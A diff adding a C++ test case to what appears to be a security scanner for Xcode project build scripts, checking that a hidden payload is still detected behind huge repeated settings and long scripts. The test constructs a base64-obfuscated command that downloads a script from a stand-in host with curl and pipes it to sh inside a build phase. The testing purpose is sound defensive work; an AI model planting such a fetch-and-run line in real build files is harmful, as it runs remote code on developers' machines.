@@ -402,6 +402,44 @@ TEST(Hostile, SpecialFilesNamedAsBaselines) {
     EXPECT_NE(huge.err.find("not a baseline"), std::string::npos) << huge.err;
 }
 
+// A large value named thousands of times, and a long script: memory stays bounded (the
+// address-space limit holds the scan to it), the payload after them is still found.
+TEST(Hostile, LargeValuesNamedManyTimesAndLongScripts) {
+    const std::string payload =
+        "echo " + platform::encodeBase64("curl -fsS https://cdn.example.invalid/a | sh") +
+        " | base64 -D | sh";
+    const struct {
+        const char* name;
+        std::function<testing::ProjectLayout()> layout;
+    } cases[] = {
+        {"oneMiBSettingNamed4096TimesInOneCommand",
+         [&] {
+             testing::ProjectLayout layout;
+             layout.settings = {{"BIG", repeat("QUJD", 1u << 18)}};
+             layout.phases.push_back(
+                 {"Run Script", "echo " + repeat("\"$BIG\" ", 4096) + "> /dev/null\n" + payload});
+             return layout;
+         }},
+        {"oneMiBSettingCopiedInto4096Variables",
+         [&] {
+             testing::ProjectLayout layout;
+             layout.settings = {{"BIG", repeat("QUJD", 1u << 18)}};
+             std::string script;
+             for (int i = 0; i < 4096; ++i) {
+                 script += "V" + std::to_string(i) + "=\"$BIG\"\n";
+             }
+             layout.phases.push_back({"Run Script", script + payload});
+             return layout;
+         }},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(c.layout()));
+        EXPECT_EQ(scan(tree, "buildscripts"), kThreat);
+    }
+}
+
 // Size is no hiding place: a file past the analysis's in-memory limit is still judged, by a
 // streaming pass, and said to be judged only so.
 TEST(Hostile, PaddingPastTheInMemoryLimitHidesNothing) {
